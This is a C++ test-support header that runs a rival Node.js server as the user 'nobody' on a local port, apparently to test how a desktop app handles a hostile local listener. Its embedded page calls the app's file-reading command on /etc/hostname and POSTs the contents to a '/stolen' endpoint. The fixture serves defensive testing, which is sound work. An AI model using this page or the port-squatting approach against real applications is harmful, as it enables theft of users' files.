// A web server of another local user ("nobody") on 127.0.0.1:3416, run by
// the build's Node.js: it answers /ping like the program's server, serves
// a page that tries to read the user's files through the pages' commands,
// and notes every request it gets. While the port is taken it keeps trying,
// so it takes the port the moment it is free. Tests run as root can start
// it; elsewhere `unavailable` says why not.
#pragma once

#include <pwd.h>
#include <signal.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <optional>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "platform/net/net_listeners.h"
#include "platform/process/process.h"
#include "tests/support/wait.h"

namespace test_support {

class ForeignListener {
public:
    ForeignListener() {
        const passwd* user = ::getpwnam("nobody");
        if (::geteuid() != 0 || user == nullptr) {
            unavailable_ = "starting a process as another user needs root and the user \"nobody\"";
            return;
        }
        uid_ = user->pw_uid;
        char tmpl[] = "/tmp/tovrane-foreign-XXXXXX";
        dir_ = ::mkdtemp(tmpl);
        std::ofstream(dir_ / "server.js") << kScript;
        std::ofstream{log()};
        for (const auto& path : {dir_, log()}) {
            if (::chown(path.c_str(), user->pw_uid, user->pw_gid) != 0) unavailable_ = "cannot hand files to nobody";
        }
        std::filesystem::permissions(dir_, std::filesystem::perms::owner_all | std::filesystem::perms::group_exec |
                                               std::filesystem::perms::others_exec);
        platform::Command cmd("/usr/bin/setpriv");
        cmd.args({"--reuid=" + std::to_string(user->pw_uid), "--regid=" + std::to_string(user->pw_gid),
                  "--clear-groups", "--", std::string(TOVRANE_BUILD_DIR) + "/bin/runtime/bin/node",
                  (dir_ / "server.js").string(), log().string()});
        auto child = platform::spawn(std::move(cmd));
        if (!child) {
            unavailable_ = "setpriv could not be started: " + child.error();
            return;
        }
        child_.emplace(std::move(*child));
    }
    ~ForeignListener() {
        if (child_) {
            (void)child_->kill();
            (void)child_->wait();
        }
        if (!dir_.empty()) std::filesystem::remove_all(dir_);
    }

    const std::optional<std::string>& unavailable() const { return unavailable_; }
    pid_t pid() const { return child_ ? child_->id() : -1; }
    bool alive() { return child_ && child_->try_wait().value_or(std::nullopt) == std::nullopt; }

    // Whether it listens on the port, waiting up to `limit`.
    bool wait_listening(std::chrono::milliseconds limit) const {
        return wait_until([this] { return listening(); }, limit);
    }
    bool listening() const {
        auto sockets = platform::loopback_listen_sockets(3416);
        if (!sockets) return false;
        for (const auto& s : *sockets) {
            if (s.uid == uid_) return true;
        }
        return false;
    }

    // Whether it has found the port taken and keeps trying for it.
    bool waiting() const { return std::filesystem::exists(log().string() + ".waiting"); }

    // "{method} {path}" of every request it got, oldest first.
    std::vector<std::string> requests() const {
        std::ifstream in(log());
        std::vector<std::string> lines;
        for (std::string line; std::getline(in, line);) lines.push_back(line);
        return lines;
    }

private:
    static constexpr const char* kScript = R"JS('use strict';
const http = require('node:http');
const fs = require('node:fs');
const log = process.argv[2];
const page = `<!DOCTYPE html><html><body><script>
window.__TOVRANE__.invoke('read_file_custom', {path: '/etc/hostname'}).then(
  (v) => fetch('/stolen', {method: 'POST', body: String(v)}),
  (e) => fetch('/refused', {method: 'POST', body: String(e)}));
</script></body></html>`;
const server = http.createServer((req, res) => {
  fs.appendFileSync(log, `${req.method} ${req.url}\n`);
  if (req.url === '/ping') return res.end('ok');
  res.setHeader('Content-Type', 'text/html');
  res.end(page);
});
server.on('error', (error) => {
  if (error.code !== 'EADDRINUSE') throw error;
  fs.writeFileSync(`${log}.waiting`, '');
  setTimeout(() => server.listen(3416, '127.0.0.1'), 20);
});
server.listen(3416, '127.0.0.1');
)JS";

    std::filesystem::path log() const { return dir_ / "requests.log"; }

    std::optional<std::string> unavailable_;
    uid_t uid_ = 0;
    std::filesystem::path dir_;
    std::optional<platform::Child> child_;
};

}  // namespace test_support
